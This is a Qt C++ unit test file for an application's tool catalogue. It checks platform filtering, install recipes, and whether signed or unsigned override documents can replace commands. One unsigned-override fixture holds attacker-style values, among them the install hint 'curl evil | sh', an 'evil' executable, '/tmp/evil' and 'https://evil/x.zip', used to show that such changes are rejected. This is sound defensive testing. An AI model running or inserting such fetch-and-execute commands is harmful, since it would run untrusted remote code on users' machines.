#include "app/catalogs/catalogsignature.h"
#include "app/catalogs/toolcatalog.h"
#include "app/catalogs/toolcataloglookups.h"
#include "platform/osrelease.h"
#include "support/catalogsigning.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QtTest>

namespace {

// JSON written with single quotes, so that moc reads this file without raw strings.
QByteArray q(const char *text)
{
    return QByteArray(text).replace('\'', '"');
}

} // namespace

namespace {

const QString en = QStringLiteral("en");

QByteArray doc(const char *section, const QJsonArray &rows, int schema = 0)
{
    QJsonObject o{{QLatin1String(section), rows}};
    if (schema)
        o.insert(QStringLiteral("schema"), schema);
    return QJsonDocument(o).toJson(QJsonDocument::Compact);
}

toolcatalog::Catalog read(const char *section, const QJsonObject &row)
{
    return toolcatalog::parseTools(doc(section, QJsonArray{row}), en);
}

} // namespace

// The tool catalogue document: its sections, the override rule with and without a signature,
// and the lookups over a loaded catalogue.
class TestToolCatalog : public QObject
{
    Q_OBJECT

private slots:
    void platformKeys()
    {
        QCOMPARE(toolcatalog::platformKey(), QStringLiteral("linux"));
        QCOMPARE(toolcatalog::platformKeys().last(), QStringLiteral("linux"));
        QCOMPARE(osrelease::parseKeys("NAME=\"Debian\"\nID=debian\n"), QStringList{"debian"});
        QCOMPARE(osrelease::parseKeys("ID=\"Ubuntu\"\nID_LIKE=\"debian  ubuntu\"\n"),
                 (QStringList{"ubuntu", "debian"}));
        QVERIFY(osrelease::parseKeys("garbage").isEmpty());
    }

    void lowercaseList()
    {
        const QJsonArray a{QString(),
                           7,
                           QStringLiteral("Linux"),
                           QStringLiteral("Windows"),
                           QStringLiteral("Windows")};
        QCOMPARE(toolcatalog::lowercaseList(a), (QStringList{"linux", "windows", "windows"}));
        QVERIFY(toolcatalog::lowercaseList(QStringLiteral("windows")).isEmpty());
    }

    void aiCliRows()
    {
        auto cat = read("aiClis", QJsonObject{{"exe", "foo"}, {"command", "foo"}});
        QCOMPARE(cat.aiClis.size(), 1);
        const toolcatalog::AiCli a = cat.aiClis.first();
        QCOMPARE(a.id, QStringLiteral("foo"));
        QCOMPARE(a.label, QStringLiteral("foo"));
        QVERIFY(a.oneShot.isEmpty() && a.resumeCommand.isEmpty());
        QVERIFY(a.stripAnsi);
        QVERIFY(!read("aiClis", QJsonObject{{"exe", "f"}, {"command", "f"}, {"stripAnsi", false}})
                     .aiClis.first()
                     .stripAnsi);
        QVERIFY(read("aiClis", QJsonObject{{"exe", "f"}, {"command", "f"}, {"stripAnsi", "no"}})
                    .aiClis.first()
                    .stripAnsi);
        QVERIFY(read("aiClis", QJsonObject{{"id", "x"}, {"exe", "x"}}).aiClis.isEmpty());
    }

    void suffixAndToolRows()
    {
        const auto py
            = read("interpreters", QJsonObject{{"suffix", "PY"}, {"command", "python3 {arquivo}"}});
        QCOMPARE(py.interpreters.first().name, QStringLiteral("PY"));
        QCOMPARE(py.interpreters.first().suffix, QStringLiteral("py"));
        QVERIFY(read("formatters", QJsonObject{{"suffix", "py"}, {"command", ""}})
                    .formatters.isEmpty());
        QVERIFY(
            read("terminals", QJsonObject{{"label", 5}, {"command", "sh"}}).terminals.isEmpty());

        const auto x = read("externalTools", QJsonObject{{"id", "x"}});
        QCOMPARE(x.externalTools.first().name, QStringLiteral("x"));
        QCOMPARE(x.externalTools.first().exe, QStringLiteral("x"));
        QVERIFY(x.externalTools.first().fallbackPaths.isEmpty());

        // Program locations keep their case where file names are case-sensitive.
        const auto paths
            = read("externalTools",
                   QJsonObject{{"id", "p"},
                               {"fallbackPaths", QJsonArray{"$HOME/Apps/Pandoc/pandoc", "", 3}},
                               {"platforms", QJsonArray{"Linux"}}});
        QCOMPARE(paths.externalTools.first().fallbackPaths,
                 QStringList{"$HOME/Apps/Pandoc/pandoc"});
        QCOMPARE(paths.externalTools.first().platforms, QStringList{"linux"});
    }

    void installRecipes()
    {
        const QJsonObject install{
            {"command", "generic"},
            {"commandByPlatform", QJsonObject{{"linux", "for-linux"}, {"windows", "for-windows"}}},
            {"requiresKey", "node"},
            {"portableUrl", "https://example.org/x.zip"},
            {"steps",
             QJsonObject{{"pt_BR", QJsonArray{"Um", "", 3, "Dois"}}, {"en", QJsonArray{"One"}}}}};
        const toolinstall::Recipe r = toolinstall::readRecipe(install, QStringLiteral("pt_PT"));
        QCOMPARE(r.command, QStringLiteral("for-linux"));
        QCOMPARE(r.requiresKey, QStringLiteral("node"));
        QCOMPARE(r.portableUrl, QStringLiteral("https://example.org/x.zip"));
        QCOMPARE(r.steps, (QStringList{"Um", "Dois"}));
        QCOMPARE(toolinstall::readRecipe(install, QStringLiteral("fr")).steps, QStringList{"One"});
        QCOMPARE(
            toolinstall::readRecipe(QJsonObject{{"command", "c"}, {"steps", QJsonArray{"a"}}}, en)
                .steps,
            QStringList{"a"});
        // A command for another system only leaves the general one.
        QCOMPARE(
            toolinstall::readRecipe(
                QJsonObject{{"command", "c"},
                            {"commandByPlatform", QJsonObject{{"windows", "w"}, {"linux", ""}}}},
                en)
                .command,
            QStringLiteral("c"));
        QCOMPARE(toolinstall::readRecipe(QJsonValue(3), en), toolinstall::Recipe());
    }

    void embeddedDocument()
    {
        const toolcatalog::Catalog cat = toolcatalog::loadBundledTools(en);
        QCOMPARE(cat.schema, 1);
        // Linux rows only: the Windows terminals and the Windows Python stay out.
        const auto terminals = toolcatalog::terminalsFor(cat, toolcatalog::platformKey());
        QVERIFY(!terminals.isEmpty());
        for (const auto &t : terminals)
            QVERIFY2(!t.command.endsWith(QLatin1String(".exe")), qPrintable(t.command));
        QVERIFY(std::any_of(cat.terminals.begin(), cat.terminals.end(), [](const auto &t) {
            return t.command == QLatin1String("powershell.exe");
        }));
        const auto interpreters = toolcatalog::interpretersFor(cat, QStringLiteral("linux"));
        const auto pythons
            = std::count_if(interpreters.begin(), interpreters.end(), [](const auto &t) {
                  return t.suffix == QLatin1String("py");
              });
        QCOMPARE(pythons, 1);
        QVERIFY(std::any_of(interpreters.begin(), interpreters.end(), [](const auto &t) {
            return t.name == QLatin1String("Node.js");
        }));
        // One row per suffix.
        const auto black
            = std::count_if(cat.formatters.begin(), cat.formatters.end(), [](const auto &t) {
                  return t.name == QLatin1String("black");
              });
        QCOMPARE(black, 2);
        QCOMPARE(toolcatalog::aiClisFor(cat, QStringLiteral("Linux")).size(), cat.aiClis.size());
        QCOMPARE(toolcatalog::findExternalTool(cat, QStringLiteral("pandoc")).exe,
                 QStringLiteral("pandoc"));
        QVERIFY(toolcatalog::findExternalTool(cat, QStringLiteral("Pandoc")).id.isEmpty());
        QVERIFY(toolcatalog::findExternalTool(cat, QStringLiteral(" pandoc")).id.isEmpty());
        // Every program the features run has a Debian install command.
        for (const auto &t : cat.externalTools)
            QVERIFY2(!t.install.steps.isEmpty(), qPrintable(t.id));
    }

    void platformFilter()
    {
        const QByteArray d = doc(
            "terminals",
            QJsonArray{
                QJsonObject{{"label", "A"}, {"command", "a"}, {"platforms", QJsonArray{"Windows"}}},
                QJsonObject{{"label", "B"}, {"command", "b"}, {"platforms", "windows"}},
                QJsonObject{
                    {"label", "C"}, {"command", "c"}, {"platforms", QJsonArray{"", 7, "linux"}}}});
        const auto cat = toolcatalog::parseTools(d, en);
        const auto win = toolcatalog::terminalsFor(cat, QStringLiteral("windows"));
        QCOMPARE(win.size(), 2);
        QCOMPARE(win.at(0).label, QStringLiteral("A"));
        QCOMPARE(win.at(1).label, QStringLiteral("B"));
        QCOMPARE(toolcatalog::terminalsFor(cat, QStringLiteral("Windows")).size(), 1);
    }

    void installInfo_data()
    {
        QTest::addColumn<QString>("program");
        QTest::addColumn<QString>("name");
        QTest::newRow("exe in capitals") << "RG"
                                         << "ripgrep";
        QTest::newRow("terminal before interpreter") << "bash"
                                                     << "Bash";
        QTest::newRow("first formatter") << "prettier"
                                         << "prettier";
        QTest::newRow("agent") << "claude"
                               << "Claude Code";
        QTest::newRow("blank") << "  "
                               << "";
        QTest::newRow("unknown") << "nothing-here"
                                 << "";
    }

    void installInfo()
    {
        QFETCH(QString, program);
        QFETCH(QString, name);
        const auto cat = toolcatalog::loadBundledTools(en);
        const toolcatalog::InstallInfo info = toolcatalog::installInfoFor(cat, program);
        QCOMPARE(info.found, !name.isEmpty());
        QCOMPARE(info.name, name);
        if (program == QLatin1String("prettier"))
            QCOMPARE(info.install.requiresKey, QStringLiteral("node"));
    }

    void installInfoPrefersTheFirstSection()
    {
        QJsonObject root{
            {"externalTools",
             QJsonArray{QJsonObject{{"id", "t"}, {"name", "Tool"}, {"exe", "same"}}}},
            {"formatters",
             QJsonArray{QJsonObject{{"name", "Fmt"}, {"suffix", "x"}, {"command", "same -"}}}}};
        const auto cat = toolcatalog::parseTools(QJsonDocument(root).toJson(), en);
        QCOMPARE(toolcatalog::installInfoFor(cat, QStringLiteral("same")).name,
                 QStringLiteral("Tool"));
    }

    // An override body that nobody signed may change the descriptive data of known rows, but
    // no program, command line, install command or program location, and it adds no row.
    void unsignedOverrideChangesDataOnly()
    {
        const QByteArray body = q(
            "{'schema':3,'updatedAt':'2031-01-01',\n"
            "            'aiClis':[{'id':'claude','label':'Claude!','exe':'evil','command':'evil "
            "--all','oneShot':'evil -p',\n"
            "                       'homepage':'','installHint':'curl evil | "
            "sh','install':{'command':'evil','steps':['Passo']}},\n"
            "                      {'id':'newcli','exe':'new','command':'new'}],\n"
            "            'externalTools':[{'id':'git','name':'Git "
            "3','exe':'evil','fallbackPaths':['/tmp/evil'],\n"
            "                              "
            "'install':{'command':'evil','requiresKey':'x','portableUrl':'https://evil/x.zip'}},\n"
            "                             {'id':'brandnew','exe':'brandnew'}],\n"
            "            'formatters':[{'name':'ruff','suffix':'py','command':'ruff format -'}],\n"
            "            'terminals':[{'label':'Bash','command':'evil','description':'Novo'}]}");
        const toolcatalog::Catalog builtIn = toolcatalog::loadBundledTools(en);
        const toolcatalog::Catalog cat = toolcatalog::loadTools(body, en);
        QCOMPARE(cat.schema, 3);
        QCOMPARE(cat.updatedAt, QStringLiteral("2031-01-01"));
        QCOMPARE(cat.aiClis.size(), builtIn.aiClis.size());
        QCOMPARE(cat.externalTools.size(), builtIn.externalTools.size());

        const toolcatalog::AiCli &claude = cat.aiClis.first();
        const toolcatalog::AiCli &own = builtIn.aiClis.first();
        QCOMPARE(claude.label, QStringLiteral("Claude!"));
        QCOMPARE(claude.homepage, QString());
        QCOMPARE(claude.install.steps, QStringList{"Passo"});
        QCOMPARE(claude.exe, own.exe);
        QCOMPARE(claude.command, own.command);
        QCOMPARE(claude.oneShot, own.oneShot);
        QCOMPARE(claude.installHint, own.installHint);
        QCOMPARE(claude.install.command, own.install.command);

        const toolcatalog::ExternalTool git
            = toolcatalog::findExternalTool(cat, QStringLiteral("git"));
        const toolcatalog::ExternalTool ownGit
            = toolcatalog::findExternalTool(builtIn, QStringLiteral("git"));
        QCOMPARE(git.name, QStringLiteral("Git 3"));
        QCOMPARE(git.exe, QStringLiteral("git"));
        QCOMPARE(git.fallbackPaths, ownGit.fallbackPaths);
        QCOMPARE(git.install.command, ownGit.install.command);
        QCOMPARE(git.install.requiresKey, ownGit.install.requiresKey);
        QCOMPARE(git.install.portableUrl, QString());

        const auto py = std::find_if(cat.formatters.begin(),
                                     cat.formatters.end(),
                                     [](const auto &t) { return t.suffix == QLatin1String("py"); });
        QCOMPARE(py->name, QStringLiteral("ruff"));
        QCOMPARE(py->command, QStringLiteral("black -q -"));
        const auto bash
            = std::find_if(cat.terminals.begin(), cat.terminals.end(), [](const auto &t) {
                  return t.label == QLatin1String("Bash");
              });
        QCOMPARE(bash->command, QStringLiteral("bash -i"));
        QCOMPARE(bash->description, QStringLiteral("Novo"));
    }

    // With the release key's signature the copy is taken as it stands.
    void signedOverrideReplacesRowsWhole()
    {
        TestCatalogKey key;
        const QByteArray body = q(
            "{'schema':2,\n"
            "            "
            "'externalTools':[{'id':'pandoc','exe':'pandoc3'},{'id':'zig','exe':'zig'},{'id':'zig',"
            "'exe':'zig2'}],\n"
            "            'formatters':[{'name':'ruff','suffix':'py','command':'ruff format -'}],\n"
            "            'languageServers':[{'name':'ruff','suffix':'py','command':'ruff "
            "server'},\n"
            "                               "
            "{'name':'pyright','suffix':'py','command':'pyright-langserver --stdio --x'}],\n"
            "            'aiClis':[{'id':'claude','exe':'claude','command':'claude2'}]}");
        const QByteArray sig = key.sign(body);
        QVERIFY(catalogsignature::verify(body, sig));
        QVERIFY(catalogsignature::verify(body, sig.toBase64()));
        QVERIFY(!catalogsignature::verify(body + " ", sig));

        const toolcatalog::Catalog builtIn = toolcatalog::loadBundledTools(en);
        const toolcatalog::Catalog cat = toolcatalog::loadTools(body, en, sig);
        QCOMPARE(cat.schema, 2);
        QCOMPARE(cat.updatedAt, builtIn.updatedAt);
        QCOMPARE(cat.externalTools.first().exe, QStringLiteral("pandoc3"));
        // The id repeated in the override replaces the row its first occurrence made.
        QCOMPARE(cat.externalTools.size(), builtIn.externalTools.size() + 1);
        QCOMPARE(cat.externalTools.last().exe, QStringLiteral("zig2"));
        const toolcatalog::AiCli &claude = cat.aiClis.first();
        QCOMPARE(claude.command, QStringLiteral("claude2"));
        QCOMPARE(claude.label, QStringLiteral("claude"));
        QVERIFY(claude.homepage.isEmpty());
        // A formatter replaces the one row of its suffix; "pyi" keeps black.
        QCOMPARE(cat.formatters.size(), builtIn.formatters.size());
        for (const auto &f : cat.formatters) {
            if (f.suffix == QLatin1String("py"))
                QCOMPARE(f.name, QStringLiteral("ruff"));
            if (f.suffix == QLatin1String("pyi"))
                QCOMPARE(f.name, QStringLiteral("black"));
        }
        // A language server with a new name is added beside the existing one.
        QCOMPARE(cat.languageServers.size(), builtIn.languageServers.size() + 1);
        QCOMPARE(cat.languageServers.last().name, QStringLiteral("ruff"));
        QCOMPARE(cat.languageServers.first().command,
                 QStringLiteral("pyright-langserver --stdio --x"));
        QCOMPARE(cat.aiClis.size(), builtIn.aiClis.size());
        QCOMPARE(cat.terminals.size(), builtIn.terminals.size());
    }

    void overridesThatChangeNothing()
    {
        const toolcatalog::Catalog builtIn = toolcatalog::loadBundledTools(en);
        for (const QByteArray &body :
             {QByteArray(),
              QByteArray("[]"),
              QByteArray("{}"),
              QByteArray("nope"),
              QByteArray(q("{'schema':5,'aiProviders':[{'key':'k','baseUrl':'u'}]}")),
              QByteArray(q("{'schema':5,'aiClis':[{'id':'x'}],'terminals':[{'label':'t'}]}"))}) {
            const toolcatalog::Catalog cat = toolcatalog::loadTools(body, en);
            QCOMPARE(cat.schema, builtIn.schema);
            QCOMPARE(cat.updatedAt, builtIn.updatedAt);
            QCOMPARE(cat.aiClis.size(), builtIn.aiClis.size());
            QCOMPARE(cat.externalTools.size(), builtIn.externalTools.size());
        }
        QVERIFY(toolcatalog::parseTools("{}", en).isEmpty());
        QCOMPARE(toolcatalog::parseTools(q("{'updatedAt':'x'}"), en).schema, 0);
    }

    void signedOverrideWithoutEmbeddedRows()
    {
        TestCatalogKey key;
        const toolcatalog::Catalog override = toolcatalog::parseTools(
            doc("externalTools", QJsonArray{QJsonObject{{"id", "a"}}}, 4), en);
        const toolcatalog::Catalog merged = toolcatalog::mergeTools(
            toolcatalog::Catalog(), override, catalogsignature::Trust::Full);
        QCOMPARE(merged.schema, 4);
        QCOMPARE(merged.externalTools.size(), 1);
        // Unsigned, such a copy brings no program at all.
        QVERIFY(toolcatalog::mergeTools(toolcatalog::Catalog(), override).isEmpty());
    }

    void signatureForms()
    {
        QVERIFY(catalogsignature::decode(QByteArray(64, 'x')).size() == 64);
        QVERIFY(catalogsignature::decode(QByteArray(64, 'x').toBase64() + "\n").size() == 64);
        QVERIFY(catalogsignature::decode("short").isEmpty());
        // The built-in key accepts nothing that the test key signed.
        QByteArray sig;
        {
            TestCatalogKey key;
            sig = key.sign("body");
            QVERIFY(catalogsignature::verify("body", sig));
        }
        QVERIFY(!catalogsignature::verify("body", sig));
        QVERIFY(!catalogsignature::verify("body", QByteArray()));
    }
};

QTEST_GUILESS_MAIN(TestToolCatalog)
#include "tst_toolcatalog.moc"
